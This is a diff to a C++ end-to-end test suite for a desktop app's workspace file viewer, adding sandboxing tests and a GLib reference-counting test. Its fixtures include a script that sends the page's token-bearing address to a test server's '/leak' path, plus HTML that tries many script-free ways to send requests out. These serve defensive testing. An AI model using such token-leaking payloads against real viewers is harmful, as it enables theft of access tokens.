@@ -35,6 +35,7 @@
 #include "runtime/url.hpp"
 #include "shell/core/app.hpp"
 #include "shell/core/core.hpp"
+#include "shell/gtk/gobject.hpp"
 #include "shell/gtk/gtk_backend.hpp"
 #include "shell/js/scripts.hpp"
 #include "src/link/workspace_scheme.hpp"
@@ -502,25 +503,130 @@ void Harness::build() {
   http->route("/refuse.bin", {200, "application/octet-stream", {{"Content-Disposition", "attachment"}}, "no"});
   http->route("/blocked.bin", {200, "application/octet-stream", {{"Content-Disposition", "attachment"}}, "out"});
 
-  // A workspace HTML file that reads its own address (the token is in its
-  // path) and sends it out before its image loads; `shown` names the image.
+  // A workspace HTML file whose script reads its own address (the token is
+  // in its path) and sends it out, then writes an image of the workspace
+  // into the document, before the parser reaches the file's own image.
   foreign = std::make_unique<HttpServer>();
   workspace_upstream = std::make_unique<vt::test::FakeControlPlane>();
-  auto workspace_file = [this](const std::string& shown) {
+  auto workspace_file = [this](const std::string& name) {
     return "<!doctype html><title>workspace file</title><script>"
            "var x = new XMLHttpRequest();"
            "x.open('GET', '" +
            foreign_base() +
            "leak?' + encodeURIComponent(location.href), false);"
            "try { x.send(); } catch (e) {}"
-           "</script><p>file</p><img src='" +
-           foreign_base() + shown + "'>";
+           "document.write(\"<img src='ran-" +
+           name + ".png'>\");</script><p>file</p><img src='shown-" + name + ".png'>";
   };
   for (const char* name : {"frame", "whole"}) {
-    workspace_upstream->on_http(std::string("/api/v1/workspace/raw/s/") + name + ".html",
-                                vt::test::HttpReply(200, workspace_file(std::string("shown-") + name + ".png"),
-                                                    {{"Content-Type", "text/html; charset=utf-8"}}));
+    workspace_upstream->on_http(
+        std::string("/api/v1/workspace/raw/s/") + name + ".html",
+        vt::test::HttpReply(200, workspace_file(name), {{"Content-Type", "text/html; charset=utf-8"}}));
   }
+  // A script-free workspace file holding every way such a document has to
+  // send a request elsewhere; a ping link covers the whole view, and its
+  // own image and style must still load (from the workspace, despite the
+  // base address).
+  const std::string f = foreign_base();
+  const std::string sending =
+      "<!doctype html><html><head><meta charset='utf-8'><title>sending</title>"
+      "<base href='" +
+      f +
+      "base/'>"
+      "<link rel='prefetch' href='" +
+      f +
+      "prefetch'>"
+      "<link rel='preload' as='image' href='" +
+      f +
+      "preload-image'>"
+      "<link rel='preload' as='style' href='" +
+      f +
+      "preload-style'>"
+      "<link rel='preload' as='fetch' href='" +
+      f +
+      "preload-fetch' crossorigin>"
+      "<link rel='stylesheet' href='" +
+      f +
+      "style.css'>"
+      "<link rel='icon' href='" +
+      f +
+      "icon.png'>"
+      "<link rel='manifest' href='" +
+      f +
+      "manifest.json'>"
+      "<link rel='stylesheet' href='vtws://localhost/tok-frame/s/-/own.css'>"
+      "<style>@import url('" +
+      f +
+      "import.css');"
+      "body { background: url('" +
+      f +
+      "background.png'); }"
+      "@font-face { font-family: away; src: url('" +
+      f +
+      "font.woff'); } p { font-family: away; }</style>"
+      "</head><body style='margin:0'><p>served</p>"
+      "<img src='vtws://localhost/tok-frame/s/-/own.png'>"
+      "<img src='own-relative.png'>"
+      "<img src='" +
+      f + "img.png'><img srcset='" + f +
+      "srcset.png 1x'>"
+      "<picture><source srcset='" +
+      f +
+      "source.png'><img></picture>"
+      "<input type='image' src='" +
+      f +
+      "input.png'>"
+      "<video src='" +
+      f + "video.webm' poster='" + f +
+      "poster.png' preload='auto'></video>"
+      "<audio src='" +
+      f +
+      "audio.ogg' preload='auto'></audio>"
+      "<iframe src='" +
+      f +
+      "frame.html'></iframe>"
+      "<object data='" +
+      f + "object.bin'></object><embed src='" + f +
+      "embed.bin'>"
+      "<svg><image href='" +
+      f +
+      "svg-image.png' width='1' height='1'/></svg>"
+      "<a href='vtws://localhost/tok-frame/s/-/next.html' ping='" +
+      f +
+      "ping' "
+      "style='position:fixed;left:0;top:0;width:100vw;height:100vh;display:block'>link</a>"
+      "</body></html>";
+  const vt::test::Headers html{{"Content-Type", "text/html; charset=utf-8"}};
+  workspace_upstream->on_http("/api/v1/workspace/raw/s/sending.html", vt::test::HttpReply(200, sending, html));
+  workspace_upstream->on_http("/api/v1/workspace/raw/s/next.html",
+                              vt::test::HttpReply(200, "<!doctype html><title>next</title><p>next</p>", html));
+  workspace_upstream->on_http("/api/v1/workspace/raw/s/own.css",
+                              vt::test::HttpReply(200, "p { color: red; }", {{"Content-Type", "text/css"}}));
+  for (const char* name : {"own.png", "own-relative.png"}) {
+    workspace_upstream->on_http(std::string("/api/v1/workspace/raw/s/") + name,
+                                vt::test::HttpReply(200, "png", {{"Content-Type", "image/png"}}));
+  }
+  // A link that asks for its whole address to go with it.
+  workspace_upstream->on_http("/api/v1/workspace/raw/s/follow.html",
+                              vt::test::HttpReply(200,
+                                                  "<!doctype html><meta name='referrer' content='unsafe-url'>"
+                                                  "<a referrerpolicy='unsafe-url' href='" +
+                                                      f +
+                                                      "followed' style='position:fixed;left:0;top:0;"
+                                                      "width:100vw;height:100vh;display:block'>follow</a>",
+                                                  html));
+  http->route("/follow-host.html", {200,
+                                    "text/html",
+                                    {},
+                                    "<!doctype html><title>follow host</title><body style='margin:0'>"
+                                    "<iframe style='border:0;width:100vw;height:100vh' "
+                                    "src='vtws://localhost/tok-follow/s/-/follow.html'></iframe>"});
+  http->route("/served-host.html", {200,
+                                    "text/html",
+                                    {},
+                                    "<!doctype html><title>served host</title><body style='margin:0'>"
+                                    "<iframe style='border:0;width:100vw;height:100vh' "
+                                    "src='vtws://localhost/tok-frame/s/-/sending.html'></iframe>"});
   http->route("/workspace-host.html", {200,
                                        "text/html",
                                        {},
@@ -609,6 +715,12 @@ void go(const std::string& url, const std::string& expect, const std::string& la
   ASSERT_TRUE(st) << st.error();
   ASSERT_TRUE(wait_until([&] { return H->hooks.has_since(mark, "finished " + expect); }))
       << "no load of " << expect << " after navigating to " << url;
+}
+
+// A click in the middle of the main window, as the user makes it.
+void click_main_window() {
+  int rc = std::system("xdotool search --sync --onlyvisible --name '^e2e main$' mousemove --window %1 200 200 click 1");
+  ASSERT_EQ(rc, 0) << "xdotool failed";
 }
 
 // Opens the window `label` (titled so) on `url`.
@@ -1063,33 +1175,129 @@ TEST(Schemes, AnAnswerForADestroyedViewIsDropped) {
 
 // A workspace HTML file shown in a frame of a control-plane page and as
 // the whole window: its image loads, its script never runs, so nothing
-// reaches the server it reports to.
+// reaches the server it reports to and the image it writes is not asked for.
 TEST(Schemes, WorkspaceContentIsShownAndNeverRun) {
   struct Case {
     std::string url;
-    std::string shown;
+    std::string name;
   };
   const Case cases[] = {
-      {H->http_base() + "workspace-host.html", "shown-frame.png"},
-      {"vtws://localhost/tok-whole/s/-/whole.html", "shown-whole.png"},
+      {H->http_base() + "workspace-host.html", "frame"},
+      {"vtws://localhost/tok-whole/s/-/whole.html", "whole"},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.url);
     const std::size_t mark = H->foreign->seen().size();
+    const std::size_t upstream_mark = H->workspace_upstream->http_requests().size();
     go(c.url, c.url);
-    auto requested = [&](std::string_view what) {
-      auto seen = H->foreign->seen();
-      for (std::size_t i = mark; i < seen.size(); ++i) {
-        if (contains(seen[i], what)) return seen[i];
+    auto upstream_asked = [&](const std::string& file) {
+      auto all = H->workspace_upstream->http_requests();
+      for (std::size_t i = upstream_mark; i < all.size(); ++i) {
+        if (all[i].path == "/api/v1/workspace/raw/s/" + file) return true;
       }
-      return std::string();
+      return false;
     };
-    // The script would have sent its report, synchronously, before the
-    // parser reached the image.
-    ASSERT_TRUE(wait_until([&] { return !requested("GET /" + c.shown).empty(); }));
-    EXPECT_EQ(requested("/leak"), "");
+    // The script would have sent its report, synchronously, and written its
+    // image before the parser reached the file's own.
+    ASSERT_TRUE(wait_until([&] { return upstream_asked("shown-" + c.name + ".png"); }));
+    EXPECT_FALSE(upstream_asked("ran-" + c.name + ".png"));
+    auto seen = H->foreign->seen();
+    for (std::size_t i = mark; i < seen.size(); ++i) ADD_FAILURE() << "sent elsewhere: " << seen[i];
   }
   go("vtapp://localhost/index.html", "vtapp://localhost/index.html");
+}
+
+// A script-free workspace file, in a frame and as the whole window, asks
+// for nothing anywhere but the workspace: neither its links, styles, media,
+// frames and base address as it loads, nor a ping when the user clicks its
+// link; its own image and style load.
+TEST(Schemes, ServedContentSendsNothingElsewhereEvenOnAClick) {
+  const std::string file = "vtws://localhost/tok-frame/s/-/sending.html";
+  for (const std::string& url : {H->http_base() + "served-host.html", file}) {
+    SCOPED_TRACE(url);
+    const std::size_t mark = H->workspace_upstream->http_requests().size();
+    const std::size_t foreign_mark = H->foreign->seen().size();
+    auto upstream_asked = [&](const std::string& path) {
+      auto all = H->workspace_upstream->http_requests();
+      for (std::size_t i = mark; i < all.size(); ++i) {
+        if (all[i].path == "/api/v1/workspace/raw/s/" + path) return true;
+      }
+      return false;
+    };
+    go(url, url);
+    ASSERT_TRUE(wait_until([&] { return upstream_asked("own.png") && upstream_asked("own.css"); }));
+    // A click that lands before the link is laid out is the user's again:
+    // the followed link is what the test waits for.
+    bool followed = false;
+    for (int attempt = 0; attempt < 5 && !followed; ++attempt) {
+      click_main_window();
+      followed = wait_until([&] { return upstream_asked("next.html"); }, 5s);
+    }
+    ASSERT_TRUE(followed);
+    EXPECT_TRUE(upstream_asked("own-relative.png")) << "resolved against the base address";
+    auto seen = H->foreign->seen();
+    for (std::size_t i = foreign_mark; i < seen.size(); ++i) ADD_FAILURE() << "sent elsewhere: " << seen[i];
+  }
+  go("vtapp://localhost/index.html", "vtapp://localhost/index.html");
+}
+
+// A link the user follows in a preview in a frame loads there, and what
+// goes with its request names neither the preview's address nor its token.
+TEST(Schemes, ALinkFollowedFromServedContentCarriesNoAddressOfIt) {
+  const std::size_t mark = H->foreign->seen().size();
+  auto followed = [&] {
+    auto seen = H->foreign->seen();
+    for (std::size_t i = mark; i < seen.size(); ++i) {
+      if (seen[i].starts_with("GET /followed ")) return seen[i];
+    }
+    return std::string();
+  };
+  go(H->http_base() + "follow-host.html", H->http_base() + "follow-host.html");
+  bool got = false;
+  for (int attempt = 0; attempt < 5 && !got; ++attempt) {
+    click_main_window();
+    got = wait_until([&] { return !followed().empty(); }, 5s);
+  }
+  ASSERT_TRUE(got);
+  EXPECT_FALSE(contains(followed(), "vtws")) << followed();
+  EXPECT_FALSE(contains(followed(), "tok-follow")) << followed();
+  go("vtapp://localhost/index.html", "vtapp://localhost/index.html");
+}
+
+// ------------------------------------------------------------ owners
+
+// A GLib value's owners release it once, when the last of them goes: copies
+// share it, a move hands it on, and a floating variant is owned once sunk.
+TEST(Owners, ACountedValueIsReleasedOnceWhenItsLastOwnerGoes) {
+  static const char kData[] = "data";
+  std::atomic<int> bytes_freed{0};
+  {
+    auto a = gtk::Counted<GBytes>::adopt(g_bytes_new_with_free_func(
+        kData, sizeof kData, [](gpointer n) { ++*static_cast<std::atomic<int>*>(n); }, &bytes_freed));
+    auto b = a;
+    auto c = std::move(a);
+    EXPECT_FALSE(a);
+    b.reset();
+    EXPECT_EQ(bytes_freed, 0);
+    auto d = gtk::Counted<GBytes>::retain(c.get());
+    c.reset();
+    EXPECT_EQ(bytes_freed, 0);
+  }
+  EXPECT_EQ(bytes_freed, 1);
+
+  std::atomic<int> variant_freed{0};
+  {
+    GVariant* floating = g_variant_new_from_data(
+        G_VARIANT_TYPE_BYTESTRING, kData, sizeof kData, TRUE, [](gpointer n) { ++*static_cast<std::atomic<int>*>(n); },
+        &variant_freed);
+    ASSERT_TRUE(g_variant_is_floating(floating));
+    auto owned = gtk::Counted<GVariant>::sink(floating);
+    EXPECT_FALSE(g_variant_is_floating(owned.get()));
+    auto again = gtk::Counted<GVariant>::sink(owned.get());  // no longer floating: a reference of its own
+    owned.reset();
+    EXPECT_EQ(variant_freed, 0);
+  }
+  EXPECT_EQ(variant_freed, 1);
 }
 
 // ------------------------------------------------------------ secure defaults
